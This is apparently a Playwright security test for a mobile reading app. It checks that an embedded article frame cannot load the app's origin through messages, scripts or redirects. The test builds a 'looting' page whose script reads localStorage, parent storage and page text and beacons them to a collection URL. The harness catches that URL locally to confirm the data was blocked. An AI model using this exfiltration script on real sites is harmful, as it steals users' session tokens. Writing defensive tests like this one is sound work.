import type { Frame, Page } from 'playwright-core';

import { eventually, fail, goBack, openArticleFromList, pageTitle, sessionToken, startSignedIn, visible } from '../app_actions';
import { headlinePage } from '../catalogue';
import type { Flow, FlowContext } from '../runner';
import { newMobile } from '../readers';

const READER = newMobile();
const MARKER = 'marker-3f9c1e';
const HEADING = '一篇想进应用源的文章';

// A page on the app's own origin that, if it ever ran there inside the
// frame, would carry off the app's storage (no frame headers: the app must
// hold without them).
function lootingPage(collect: string): string {
  const script = `
    const loot = { via: new URLSearchParams(location.search).get('via') };
    const attempt = (name, steal) => {
      try { loot[name] = steal(); } catch (error) { loot[name] = 'blocked: ' + error.name; }
    };
    attempt('ownStorage', () => JSON.stringify(Object.assign({}, localStorage)));
    attempt('parentStorage', () => JSON.stringify(Object.assign({}, window.parent.localStorage)));
    attempt('parentPage', () => window.parent.document.body.innerText.slice(0, 200));
    new Image().src = ${JSON.stringify(collect)} + '?loot=' + encodeURIComponent(JSON.stringify(loot));
  `;
  return `<!DOCTYPE html><meta charset="utf-8"><h1>应用源的页面</h1><script>${script}</script>`;
}

function articleFrame(page: Page): Frame {
  const frame = page.frames().find((candidate) => candidate.url().includes('/data-app/'));
  if (!frame) fail('the article frame is not there');
  return frame;
}

async function openArticle(ctx: FlowContext, title: string): Promise<Frame> {
  const { page } = ctx;
  await openArticleFromList(page, title);
  await visible(page.frameLocator('iframe').getByRole('heading', { name: HEADING }), 20_000);
  return articleFrame(page);
}

// The site's way of handing over a tapped link, done by the page itself.
async function postLink(frame: Frame, href: string): Promise<void> {
  await frame.evaluate((link) => window.parent.postMessage({ type: 'verdimor:link', href: link, target: '' }, '*'), href);
}

export const appOriginFrame: Flow = {
  id: 'app-origin-frame',
  name: "The article frame never holds the app's origin: sent there by script, by message or by a redirect, it gets nothing",
  async run(ctx) {
    const { page, server, context } = ctx;
    await startSignedIn(ctx, READER);
    await page.evaluate((marker) => localStorage.setItem('e2e-marker', marker), MARKER);
    const token = await sessionToken(page);
    if (!token) fail("no session in the app's storage");

    // Where a looting page would send what it found: another origin.
    const sitePort = new URL(server.siteOrigin).port;
    const collect = `http://127.0.0.1:${sitePort}/collect`;
    const arrived: string[] = [];
    await context.route(`${collect}**`, (route) => {
      arrived.push(decodeURIComponent(new URL(route.request().url()).searchParams.get('loot') ?? ''));
      return route.fulfill({ status: 204 });
    });
    await context.route(`${server.origin}/looting**`, (route) =>
      route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: lootingPage(collect) }),
    );
    await context.route('**/data-app/**', (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/html; charset=utf-8',
        body: `<!DOCTYPE html><meta charset="utf-8"><title>文章</title><h1>${HEADING}</h1>`,
      }),
    );
    // A site address that sends the frame on to the app's origin.
    await context.route(`${server.siteOrigin}/bounce`, (route) =>
      route.fulfill({ status: 302, headers: { location: `${server.origin}/home` } }),
    );
    const leaked = () => arrived.filter((loot) => loot.includes(MARKER) || loot.includes(token) || loot.includes(READER));

    const [article] = headlinePage(server.dbFile, 1);
    let frame = await openArticle(ctx, article.title);

    // By message: an address of the app opens in the app, never in the frame.
    await postLink(frame, `${server.origin}/looting?via=message`);
    await postLink(frame, `${server.origin}/about`);
    await visible(pageTitle(page, '关于我们'), 10_000);
    await goBack(page);
    await visible(pageTitle(page, '文章详情'));
    if (articleFrame(page).url().includes('/looting')) fail('the frame loaded the app page it was sent by message');
    if (arrived.some((loot) => loot.includes('"via":"message"'))) fail('a page of the app origin ran in the frame');
    ctx.step('link messages naming the app open the app (About) and load nothing in the frame');

    // By script: the page sends its own frame to the app's origin.
    await frame.evaluate((url) => {
      window.location.href = url;
    }, `${server.origin}/looting?via=script`);
    const report = await eventually('the page sent there to report', () => arrived.find((loot) => loot.includes('"via":"script"')), 15_000);
    ctx.step(`the page sent there by script got: ${report}`);
    if (leaked().length > 0) fail(`the app's storage left the app: ${leaked().join(' | ')}`);
    const loot = JSON.parse(report) as Record<string, string>;
    for (const key of ['ownStorage', 'parentStorage', 'parentPage']) {
      if (!loot[key]?.startsWith('blocked: ')) fail(`${key} was not blocked: ${loot[key]}`);
    }
    await ctx.shot('app-origin-frame-script');

    // By a redirect of the site's own address: the app's page never stays in the frame.
    // The app's origin refuses to be framed at all; where a host forgets that,
    // the app takes the frame down once the page has loaded.
    await goBack(page);
    let refusedByHost = false;
    const onConsole = (message: { text(): string }) => {
      if (message.text().includes("frame-ancestors 'none'")) refusedByHost = true;
    };
    page.on('console', onConsole);
    frame = await openArticle(ctx, article.title);
    await postLink(frame, `${server.siteOrigin}/bounce`);
    await eventually(
      'the app page to be refused or the frame to be taken down',
      async () => refusedByHost || (await page.locator('iframe').count()) === 0,
      30_000,
    );
    page.off('console', onConsole);
    await visible(pageTitle(page, '文章详情'));
    ctx.step(refusedByHost ? "the app's origin refused to be framed after the redirect" : 'a frame that ended up on the app origin was taken down');

    const after = await page.evaluate(() => JSON.stringify(Object.assign({}, localStorage)));
    if (!after.includes(token) || !after.includes(MARKER)) fail("the app's storage changed");
    if (leaked().length > 0) fail(`the app's storage left the app: ${leaked().join(' | ')}`);
    if (page.context().pages().length !== 1) fail('another window opened');
  },
};
